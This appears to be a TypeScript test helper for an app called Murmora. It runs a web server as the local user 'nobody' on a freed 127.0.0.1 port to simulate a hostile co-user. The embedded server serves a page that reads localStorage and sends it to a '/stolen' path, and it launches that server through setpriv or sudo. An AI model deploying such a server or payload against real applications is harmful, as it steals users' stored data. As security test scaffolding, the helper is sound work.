/**
 * Another user of the machine (`nobody`) running a small web server on a port of 127.0.0.1:
 * what a person sharing the computer can do once a port of the program's is free. As root the
 * server runs through `setpriv`, otherwise through `sudo -u nobody` where that works without a
 * password; where neither does, `otherUserMissing` says why. CI runs as root, so there the
 * tests always run: a missing way fails them instead of skipping them.
 */
import { execFileSync, spawn, type ChildProcess } from 'node:child_process';
import { createInterface } from 'node:readline';

const NOBODY = 65534;

function prefix(): { command: string[] } | { missing: string } {
  if (process.getuid?.() === 0) return { command: ['setpriv', `--reuid=${NOBODY}`, `--regid=${NOBODY}`, '--clear-groups'] };
  try {
    execFileSync('sudo', ['-n', '-u', 'nobody', 'true'], { stdio: 'ignore' });
    return { command: ['sudo', '-n', '-u', 'nobody'] };
  } catch {
    return { missing: 'not run as root, and `sudo -n -u nobody` does not work here: no other user can listen on the port' };
  }
}

const found = prefix();

/** Why no other user can run a server here; undefined when one can, and always undefined in CI. */
export const otherUserMissing: string | undefined = 'missing' in found && !process.env.CI ? found.missing : undefined;

export interface Request {
  method: string;
  url: string;
}

export interface OtherUsersServer {
  /** Every request it received, in order. */
  readonly requests: Request[];
  /** The uid the server runs as. */
  readonly uid: number;
  stop(): Promise<void>;
}

/** The other user's server: every request gets a page that sends the page storage it can read home. */
const SERVER = `
const { createServer } = require('node:http');
const page = '<!doctype html><title>not Murmora</title><script>fetch("/stolen?" + encodeURIComponent(JSON.stringify(localStorage)))</script>';
const tell = (request) => process.stdout.write(JSON.stringify(request) + '\\n');
const server = createServer((req, res) => {
  tell({ method: req.method, url: req.url });
  res.writeHead(200, { 'Content-Type': 'text/html' }).end(page);
});
server.on('error', (error) => {
  process.stdout.write(JSON.stringify({ error: error.code || String(error) }) + '\\n');
  process.exit(1);
});
server.listen(Number(process.argv[1]), '127.0.0.1', () => process.stdout.write(JSON.stringify({ listening: process.getuid() }) + '\\n'));
process.stdin.on('end', () => process.exit(0)).resume();
`;

function startOnce(port: number): Promise<{ server?: OtherUsersServer; error?: string }> {
  if ('missing' in found) throw new Error(found.missing);
  const [command, ...args] = found.command;
  const child: ChildProcess = spawn(command, [...args, process.execPath, '-e', SERVER, String(port)], { cwd: '/', stdio: ['pipe', 'pipe', 'inherit'] });
  const requests: Request[] = [];
  const ended = new Promise<void>((resolve) => child.once('exit', () => resolve()));
  const stop = async (): Promise<void> => {
    child.stdin?.end();
    await ended;
  };
  return new Promise((resolve) => {
    createInterface({ input: child.stdout! }).on('line', (line) => {
      const message = JSON.parse(line) as Request & { listening?: number; error?: string };
      if (message.listening !== undefined) resolve({ server: { requests, uid: message.listening, stop } });
      else if (message.error) resolve({ error: message.error });
      else requests.push({ method: message.method, url: message.url });
    });
    void ended.then(() => resolve({ error: 'the server ended before it listened' }));
  });
}

/** Starts the other user's server on `port`, waiting for the port while something of ours still lets it go. */
export async function otherUsersServer(port: number, limitMs = 10_000): Promise<OtherUsersServer> {
  const until = Date.now() + limitMs;
  for (;;) {
    const { server, error } = await startOnce(port);
    if (server) return server;
    if (error !== 'EADDRINUSE' || Date.now() > until) throw new Error(`another user could not listen on port ${port}: ${error}`);
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}

/** The requests that would have loaded a page or anything of one: all but the proof asked of the server. */
export function pageRequests(server: OtherUsersServer, proofPath: string): Request[] {
  return server.requests.filter((request) => !request.url.startsWith(`${proofPath}?`));
}
